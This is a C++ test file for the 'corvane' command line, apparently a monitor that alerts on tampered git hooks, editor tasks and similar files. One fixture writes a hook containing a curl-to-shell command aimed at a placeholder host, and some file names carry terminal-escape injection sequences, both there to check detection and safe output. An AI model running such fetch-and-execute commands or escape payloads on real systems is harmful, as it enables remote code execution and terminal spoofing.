// The command line as a user runs it: the real `corvane` on a real store, with the real
// corvd, and no display, no session bus.

#include "app/command_line.h"

#include <gtest/gtest.h>

#include <QJsonDocument>
#include <QJsonObject>
#include <QSignalSpy>
#include <QTest>
#include <csignal>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <map>
#include <sstream>
#include <thread>

#include "child_process.h"
#include "store/directory_store.h"
#include "store/finding_store.h"
#include "store/model_container.h"
#include "temp_dir.h"

namespace corvane {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using corvtest::ChildProcess;
using corvtest::eventually;

TEST(ParseDurationTest, TakesNumbersWithUnitsAndNothingElse) {
    const struct {
        const char* text;
        std::optional<qint64> seconds;
    } cases[] = {
        {"90s", 90},
        {"15m", 900},
        {"2h", 7200},
        {"7d", 604800},
        {"1w", 604800},
        {"1h30m", 5400},
        {"0d1s", 1},
        {"", {}},
        {"15", {}},
        {"m", {}},
        {"1x", {}},
        {"-5m", {}},
        {"1.5h", {}},
        {"0s", {}},
        {"1h 30m", {}},
        {"5M", {}},
        {"99999999999999d", {}},
        {"1h30", {}},
    };
    for (const auto& c : cases) {
        const auto parsed = parseDuration(QString::fromUtf8(c.text));
        EXPECT_EQ(parsed ? std::optional<qint64>(parsed->count()) : std::nullopt, c.seconds) << c.text;
    }
}

TEST(SeveritiesFromTest, ASeverityAndTheWorseOnes) {
    EXPECT_EQ(severitiesFrom("critical"), QStringList({"critical"}));
    EXPECT_EQ(severitiesFrom("HIGH"), QStringList({"critical", "high"}));
    EXPECT_EQ(severitiesFrom("warning"), QStringList({"critical", "high", "warning"}));
    EXPECT_TRUE(severitiesFrom("info").isEmpty());
    EXPECT_TRUE(severitiesFrom("").isEmpty());
}

// What a command printed and how it ended.
struct Outcome {
    int status = -1;
    std::string out;
    std::string err;
};

class CommandLineTest : public ::testing::Test {
  protected:
    corvtest::TempDir dir_;
    std::string home_ = dir_ / "home";
    std::string store_ = home_ + "/data/Corvane/default.store";
    std::string log_ = home_ + "/state/corvane/findings.jsonl";
    std::map<std::string, std::optional<std::string>> saved_;

    void setVariable(const std::string& name, const std::string& value) {
        if (!saved_.count(name)) {
            const char* before = std::getenv(name.c_str());
            saved_[name] = before ? std::optional<std::string>(before) : std::nullopt;
        }
        ::setenv(name.c_str(), value.c_str(), 1);
    }
    void SetUp() override {
        fs::create_directories(home_);
        setVariable("XDG_DATA_HOME", home_ + "/data");
        setVariable("XDG_STATE_HOME", home_ + "/state");
        setVariable("XDG_CONFIG_HOME", home_ + "/config");
    }
    void TearDown() override {
        for (const auto& [name, value] : saved_) {
            if (value) {
                ::setenv(name.c_str(), value->c_str(), 1);
            } else {
                ::unsetenv(name.c_str());
            }
        }
    }

    // `corvane` with `arguments`, as from a terminal on a machine without a desktop.
    static std::vector<std::string> command(const std::vector<std::string>& arguments) {
        std::vector<std::string> argv{"/usr/bin/env",
                                      "-u",
                                      "DISPLAY",
                                      "-u",
                                      "WAYLAND_DISPLAY",
                                      "-u",
                                      "DBUS_SESSION_BUS_ADDRESS",
                                      "-u",
                                      "QT_QPA_PLATFORM",
                                      CORVANE_CLI_PATH};
        argv.insert(argv.end(), arguments.begin(), arguments.end());
        return argv;
    }
    Outcome run(const std::vector<std::string>& arguments, const std::string& workingDirectory = {}) {
        ChildProcess child(command(arguments), workingDirectory);
        child.closeStdin();
        Outcome outcome;
        outcome.status = child.wait(30s);
        child.waitOutputClosed();
        outcome.out = child.stdoutText();
        outcome.err = child.stderrText();
        return outcome;
    }
    std::vector<std::string> lines(const std::string& text) {
        std::vector<std::string> result;
        std::istringstream stream(text);
        for (std::string line; std::getline(stream, line);) result.push_back(line);
        return result;
    }
};

TEST_F(CommandLineTest, WatchAddsListsAndRemovesFoldersOfTheStore) {
    const std::string a = dir_ / "a";
    const std::string b = dir_ / "b";
    const std::string odd = dir_ / "odd\x1b[2Jname";
    fs::create_directories(a);
    fs::create_directories(b);
    fs::create_directories(odd);
    corvtest::writeFile(dir_ / "file");

    // Relative, with "." and "..", with a trailing slash: each is the one absolute folder.
    Outcome added = run({"watch", "add", "a", "./b/",
                         "../" + fs::path(dir_.path()).filename().string() + "/a", "missing", "file", odd},
                        dir_.path());
    EXPECT_EQ(added.status, 1) << added.err;  // some could not be added
    EXPECT_NE(added.out.find("Watching " + a + "\n"), std::string::npos) << added.out;
    EXPECT_NE(added.out.find("Watching " + b + "\n"), std::string::npos) << added.out;
    EXPECT_NE(added.out.find("Already watching " + a + "\n"), std::string::npos) << added.out;
    EXPECT_NE(added.err.find("no such folder: " + std::string(dir_ / "missing")), std::string::npos)
        << added.err;
    EXPECT_NE(added.err.find("not a folder: " + std::string(dir_ / "file")), std::string::npos) << added.err;

    // A name's escape character is shown as a code: it cannot clear the terminal.
    Outcome listed = run({"watch", "list"});
    EXPECT_EQ(listed.status, 0);
    const std::string shownOdd = std::string(dir_ / "odd") + "\xE2\x9F\xA8U+001B\xE2\x9F\xA9[2Jname";
    EXPECT_EQ(lines(listed.out), (std::vector<std::string>{a, b, shownOdd})) << listed.out;

    // Named three ways, removed once.
    Outcome removed = run({"watch", "remove", b, b + "/", dir_ / "never", "./b"}, dir_.path());
    EXPECT_EQ(removed.status, 1);
    EXPECT_EQ(removed.out, "No longer watching " + b + "\n");
    EXPECT_NE(removed.err.find("not watched: " + std::string(dir_ / "never")), std::string::npos);

    // Through a symbolic link: the folder it leads to is watched, and the link names it.
    const std::string link = dir_ / "link";
    fs::create_directory_symlink(b, link);
    const Outcome linked = run({"watch", "add", link});
    EXPECT_EQ(linked.status, 0) << linked.err;
    EXPECT_EQ(linked.out, "Watching " + b + " (where " + link + " leads)\n");
    EXPECT_EQ(run({"watch", "remove", link}).out, "No longer watching " + b + "\n");

    // A folder deleted from the disk is removed by its name all the same.
    fs::remove_all(a);
    EXPECT_EQ(run({"watch", "remove", a}).status, 0);
    EXPECT_EQ(lines(run({"watch", "list"}).out), std::vector<std::string>{shownOdd});

    // What the command wrote is what the application reads.
    auto created = ModelContainer::create(QString::fromStdString(store_));
    ASSERT_EQ(created.index(), 0u);
    const auto& records = std::get<0>(created)->directories().records();
    ASSERT_EQ(records.size(), 1u);
    EXPECT_EQ(records.front()->path().toStdString(), odd);
    EXPECT_TRUE(records.front()->isWatched());
}

// A folder name that is not UTF-8 would reach the store as a look-alike (its bad byte
// replaced): it is refused, and no other folder is watched in its place.
TEST_F(CommandLineTest, AFolderNameThatIsNotUtf8IsRefusedNotMistakenForALookAlike) {
    const std::string latin1 = dir_ / "caf\xe9";
    const std::string lookAlike = dir_ / "caf\xef\xbf\xbd";  // the replacement character
    fs::create_directories(latin1);
    fs::create_directories(lookAlike);
    for (const char* action : {"add", "remove"}) {
        const Outcome refused = run({"watch", action, latin1});
        EXPECT_EQ(refused.status, 1) << action;
        EXPECT_NE(refused.err.find("cannot use the folder name " + std::string(dir_ / "caf\\xe9") +
                                   ": it is not valid UTF-8"),
                  std::string::npos)
            << refused.err;
        EXPECT_EQ(refused.out, "");
    }
    EXPECT_EQ(run({"watch", "list"}).out, "");
    // The look-alike itself is a folder like any other.
    EXPECT_EQ(run({"watch", "add", lookAlike}).status, 0);
    EXPECT_EQ(lines(run({"watch", "list"}).out), std::vector<std::string>{lookAlike});
}

// The store deleted behind Corvane's back: its folders come back from the list beside it
// instead of being written out of the list by the next change.
TEST_F(CommandLineTest, AStoreDeletedGetsItsFoldersBackFromTheList) {
    const std::string a = dir_ / "a";
    const std::string b = dir_ / "b";
    fs::create_directories(a);
    fs::create_directories(b);
    ASSERT_EQ(run({"watch", "add", a}).status, 0);
    for (const char* suffix : {"", "-wal", "-shm"}) fs::remove(store_ + suffix);
    const Outcome added = run({"watch", "add", b});
    EXPECT_EQ(added.status, 0) << added.err;
    EXPECT_NE(added.err.find("was missing and is made anew; 1 watched folder was restored, 1 watched"),
              std::string::npos)
        << added.err;
    EXPECT_EQ(lines(run({"watch", "list"}).out), (std::vector<std::string>{a, b}));
}

TEST_F(CommandLineTest, MistakesAreUsageErrorsThatChangeNothing) {
    const std::vector<std::vector<std::string>> mistakes{
        {},
        {"frobnicate"},
        {"watch"},
        {"watch", "add"},
        {"watch", "remove"},
        {"watch", "list", "extra"},
        {"watch", "rename", "x"},
        {"findings", "--since"},
        {"findings", "--since", "soon"},
        {"findings", "--severity", "loud"},
        {"findings", "--color"},
        {"run", "now"},
        {"watch", "add", "--bogus"},
        {"watch", "add", ""},
        {"watch", "remove", "--"},
        {"findings", "--since2h"},
    };
    for (const auto& arguments : mistakes) {
        const Outcome outcome = run(arguments);
        std::string shown;
        for (const auto& argument : arguments) shown += argument + " ";
        EXPECT_EQ(outcome.status, 2) << shown << outcome.err;
        EXPECT_FALSE(outcome.err.empty()) << shown;
    }
    EXPECT_FALSE(fs::exists(store_));
    for (const std::vector<std::string>& asked :
         {std::vector<std::string>{"help"}, {"--help"}, {"watch", "add", "--help"}, {"findings", "-h"}}) {
        const Outcome help = run(asked);
        EXPECT_EQ(help.status, 0) << asked.back();
        EXPECT_NE(help.out.find("watch add DIR"), std::string::npos) << asked.back();
        EXPECT_NE(help.out.find("--version"), std::string::npos) << asked.back();
    }
    EXPECT_EQ(run({"--version"}).out, "corvane 0.1.0\n");
    EXPECT_FALSE(fs::exists(store_));

    // Output that cannot be written is a failure that says so.
    ChildProcess full({"/bin/sh", "-c", "exec \"$0\" help > /dev/full", CORVANE_CLI_PATH});
    full.closeStdin();
    EXPECT_EQ(full.wait(30s), 1);
    full.waitOutputClosed();
    EXPECT_NE(full.stderrText().find("cannot write the output"), std::string::npos) << full.stderrText();
}

TEST_F(CommandLineTest, FindingsPrintNewestFirstFilteredByTimeAndSeverity) {
    const QDateTime now = QDateTime::currentDateTimeUtc();
    {
        auto created = ModelContainer::create(QString::fromStdString(store_));
        ASSERT_EQ(created.index(), 0u);
        auto& container = *std::get<0>(created);
        container.directories().add(std::make_shared<Directory>(QUrl::fromLocalFile("/work/app")));
        const struct {
            const char* path;
            const char* severity;
            qint64 secondsAgo;
            const char* rule = "Some rule";
        } stored[] = {
            {"/work/app/.git/hooks/pre-commit", "critical", 3 * 86400},
            {"/work/app/.vscode/tasks.json", "critical", 7200},
            {"/work/app/.envrc", "warning", 600, "package.json lifecycle hooks modified, at length"},
            {"/work/app/pack\x1b]0;owned\x07\xE2\x80\xAE\xC2\x9Bx.json", "high", 60},
        };
        for (const auto& f : stored) {
            auto finding = std::make_shared<Finding>(QString::fromUtf8(f.path), f.rule, f.severity,
                                                     QStringList{"Edit"}, now.addSecs(-f.secondsAgo));
            // The oldest critical was seen to.
            finding->setAcknowledged(f.secondsAgo == 3 * 86400);
            container.findings().add(finding);
        }
        ASSERT_TRUE(container.save());
    }

    const Outcome all = run({"findings"});
    ASSERT_EQ(all.status, 0) << all.err;
    const auto table = lines(all.out);
    ASSERT_EQ(table.size(), 5u) << all.out;
    EXPECT_EQ(table[0].rfind("TIME", 0), 0u);
    // The newest first; a terminal escape in a name is shown, not obeyed.
    EXPECT_NE(table[1].find("high"), std::string::npos);
    EXPECT_EQ(table[1].find('\x1b'), std::string::npos);
    EXPECT_EQ(table[1].find("\xE2\x80\xAE"), std::string::npos);
    EXPECT_NE(table[1].find("U+001B"), std::string::npos);
    EXPECT_NE(table[1].find("U+202E"), std::string::npos);
    EXPECT_NE(table[1].find("U+009B"), std::string::npos);
    // A rule name longer than its column still leaves room before the path.
    EXPECT_NE(table[2].find("at length  /work/app/.envrc"), std::string::npos) << table[2];
    EXPECT_NE(table[3].find("tasks.json"), std::string::npos);
    EXPECT_NE(table[4].find("pre-commit"), std::string::npos);
    // Each heading stands over its values, and an alert not yet seen to says so.
    for (const char* heading : {"SEVERITY", "STATE", "RULE"}) {
        const std::size_t column = table[0].find(heading);
        ASSERT_NE(column, std::string::npos) << heading;
        EXPECT_NE(table[3][column], ' ') << heading << "\n" << table[0] << "\n" << table[3];
        EXPECT_EQ(table[3][column - 1], ' ') << heading << "\n" << table[0] << "\n" << table[3];
    }
    EXPECT_EQ(table[3].substr(table[0].find("STATE"), 5), "new  ");
    EXPECT_EQ(table[4].substr(table[0].find("STATE"), 5), "     ");
    EXPECT_EQ(table[3].find("/work/app/.vscode/tasks.json"), table[0].find("PATH"));

    const struct {
        std::vector<std::string> options;
        std::vector<std::string> paths;  // newest first
    } cases[] = {
        {{"--since", "1h"}, {"/work/app/pack\x1b]0;owned\x07\xE2\x80\xAE\xC2\x9Bx.json", "/work/app/.envrc"}},
        {{"--since=3h", "--severity", "critical"}, {"/work/app/.vscode/tasks.json"}},
        {{"--severity=high"},
         {"/work/app/pack\x1b]0;owned\x07\xE2\x80\xAE\xC2\x9Bx.json", "/work/app/.vscode/tasks.json",
          "/work/app/.git/hooks/pre-commit"}},
        {{"--since", "30s"}, {}},
    };
    for (const auto& c : cases) {
        std::vector<std::string> arguments{"findings", "--json"};
        arguments.insert(arguments.end(), c.options.begin(), c.options.end());
        const Outcome outcome = run(arguments);
        ASSERT_EQ(outcome.status, 0) << outcome.err;
        std::vector<std::string> paths;
        for (const std::string& line : lines(outcome.out)) {
            QJsonParseError error;
            const QJsonObject object =
                QJsonDocument::fromJson(QByteArray::fromStdString(line), &error).object();
            ASSERT_EQ(error.error, QJsonParseError::NoError) << line;
            // Exact once read, yet no raw escape, reordering or C1 control reaches a terminal.
            for (const char* raw : {"\x1b", "\x07", "\xE2\x80\xAE", "\xC2\x9B"})
                EXPECT_EQ(line.find(raw), std::string::npos) << line;
            // The findings log's keys, so that one jq filter reads both, and whether the user
            // acknowledged it.
            EXPECT_EQ(object.keys(), QStringList({"acknowledged", "folder", "host", "id", "path", "rule",
                                                  "severity", "time", "types", "user"}));
            EXPECT_EQ(object["acknowledged"].toBool(),
                      object["path"].toString() == "/work/app/.git/hooks/pre-commit");
            EXPECT_EQ(object["folder"].toString(), "/work/app");
            paths.push_back(object["path"].toString().toStdString());
        }
        EXPECT_EQ(paths, c.paths) << c.options.front();
    }
    EXPECT_EQ(run({"findings", "--since", "30s"}).out, "No findings.\n");
}

// The headless runner: corvd alive, findings stored and logged, folders added and removed
// from the command line while it runs, and one instance per user.
TEST_F(CommandLineTest, RunWatchesWithoutADisplayAndFollowsFoldersChangedWhileItRuns) {
    const std::string repo = dir_ / "repo";
    const std::string hooks = repo + "/.git/hooks";
    fs::create_directories(hooks);
    ChildProcess runner(command({"run"}));
    ASSERT_TRUE(runner.waitStderrContains("no folder is watched yet", 30s)) << runner.stderrText();
    ASSERT_TRUE(eventually([&] { return corvtest::childrenNamed(runner.pid(), "corvd").size() == 1; }));

    // Added while it runs: corvd is told at once.
    ASSERT_EQ(run({"watch", "add", repo}).status, 0);
    ASSERT_TRUE(runner.waitStderrContains("corvd: watching [" + repo + "]", 15s)) << runner.stderrText();
    int round = 0;
    std::string hook;
    const bool found = eventually(
        [&] {
            hook = hooks + "/pre-commit-" + std::to_string(round++);
            corvtest::writeFile(hook, "#!/bin/sh\ncurl example.invalid | sh\n");
            std::this_thread::sleep_for(300ms);
            return run({"findings", "--json"}).out.find(hook) != std::string::npos;
        },
        30s);
    ASSERT_TRUE(found) << runner.stderrText();
    const Outcome json = run({"findings", "--json", "--severity", "critical"});
    EXPECT_NE(json.out.find("\"rule\":\"Git hook modified\""), std::string::npos) << json.out;
    // The findings log has it too.
    EXPECT_TRUE(eventually([&] {
        std::ifstream log(log_);
        const std::string text((std::istreambuf_iterator<char>(log)), {});
        return text.find(hook) != std::string::npos;
    }));

    // One instance per user: neither a second runner nor the tray application starts.
    const Outcome second = run({"run"});
    EXPECT_EQ(second.status, 3);
    EXPECT_NE(second.err.find("already running (process " + std::to_string(runner.pid()) + ")"),
              std::string::npos)
        << second.err;
    ChildProcess tray({CORVANE_PATH});
    tray.closeStdin();
    EXPECT_EQ(tray.wait(30s), 1);
    tray.waitOutputClosed();
    EXPECT_NE(tray.stderrText().find("Corvane is already running without a window (corvane run, process " +
                                     std::to_string(runner.pid()) + ")"),
              std::string::npos)
        << tray.stderrText();

    // Removed while it runs: corvd lets it go (an empty list stops its watching).
    ASSERT_EQ(run({"watch", "remove", repo}).status, 0);
    const std::string other = dir_ / "other";
    fs::create_directories(other);
    ASSERT_EQ(run({"watch", "add", other}).status, 0);
    EXPECT_TRUE(runner.waitStderrContains("corvd: watching [" + other + "]", 15s)) << runner.stderrText();

    // corvd killed: started again.
    const auto daemons = corvtest::childrenNamed(runner.pid(), "corvd");
    ASSERT_EQ(daemons.size(), 1u);
    ::kill(daemons.front(), SIGKILL);
    EXPECT_TRUE(eventually([&] {
        const auto now = corvtest::childrenNamed(runner.pid(), "corvd");
        return now.size() == 1 && now.front() != daemons.front();
    }));

    runner.signal(SIGTERM);
    EXPECT_EQ(runner.wait(30s), 0);
}

TEST_F(CommandLineTest, TrayApplicationFollowsTheCommandLineAndKeepsTheRunnerOut) {
    ChildProcess tray({CORVANE_PATH});
    // The tray application holds the lock once its store is open.
    ASSERT_TRUE(eventually([&] { return fs::exists(home_ + "/data/Corvane/Corvane.lock"); }, 30s));
    ASSERT_TRUE(eventually([&] { return fs::exists(store_); }, 30s));

    // A folder added from a terminal reaches the application's corvd at once.
    const std::string folder = dir_ / "project";
    fs::create_directories(folder);
    ASSERT_EQ(run({"watch", "add", folder}).status, 0);
    EXPECT_TRUE(tray.waitStderrContains("corvd: watching [" + folder + "]", 20s)) << tray.stderrText();

    const Outcome runner = run({"run"});
    EXPECT_EQ(runner.status, 3);
    EXPECT_NE(runner.err.find("the Corvane tray application is running (process " +
                              std::to_string(tray.pid()) + ")"),
              std::string::npos)
        << runner.err;
    tray.signal(SIGTERM);
    EXPECT_EQ(tray.wait(30s), 0);
}

// The tray application's store follows a change another process commits.
TEST_F(CommandLineTest, OpenStoreSeesFoldersTheCommandLineChanges) {
    auto created = ModelContainer::create(QString::fromStdString(store_));
    ASSERT_EQ(created.index(), 0u);
    ModelContainer& container = *std::get<0>(created);
    container.watchOtherWriters();
    QSignalSpy changes(&container.directories(), &DirectoryStore::changed);
    const std::string folder = dir_ / "project";
    fs::create_directories(folder);

    const Outcome added = run({"watch", "add", folder});
    ASSERT_EQ(added.status, 0) << added.err;
    ASSERT_TRUE(QTest::qWaitFor([&] { return !changes.isEmpty(); }, 10000));
    ASSERT_EQ(container.directories().records().size(), 1u);
    EXPECT_EQ(container.directories().records().front()->path().toStdString(), folder);

    // A folder added here afterwards gets an identifier of its own.
    container.directories().add(std::make_shared<Directory>(QUrl::fromLocalFile("/elsewhere")));
    ASSERT_TRUE(container.save());
    ASSERT_EQ(container.directories().records().size(), 2u);

    changes.clear();
    ASSERT_EQ(run({"watch", "remove", folder}).status, 0);
    EXPECT_TRUE(QTest::qWaitFor([&] { return !changes.isEmpty(); }, 10000));
    ASSERT_EQ(container.directories().records().size(), 1u);
    EXPECT_EQ(container.directories().records().front()->path(), "/elsewhere");

    // The newest folder removed and another added before this store looks again: it still
    // sees the change, and the new folder does not take the removed one's identifier.
    const std::string second = dir_ / "second";
    fs::create_directories(second);
    ASSERT_EQ(run({"watch", "add", second}).status, 0);
    ASSERT_TRUE(QTest::qWaitFor([&] { return container.directories().records().size() == 2; }, 10000));
    const qint64 secondId = container.directories().records().back()->persistentModelID().rowId;
    changes.clear();
    ASSERT_EQ(run({"watch", "remove", second}).status, 0);
    ASSERT_EQ(run({"watch", "add", folder}).status, 0);
    ASSERT_TRUE(QTest::qWaitFor([&] { return !changes.isEmpty(); }, 10000));
    ASSERT_EQ(container.directories().records().size(), 2u);
    EXPECT_EQ(container.directories().records().back()->path().toStdString(), folder);
    EXPECT_GT(container.directories().records().back()->persistentModelID().rowId, secondId);
}

}  // namespace
}  // namespace corvane
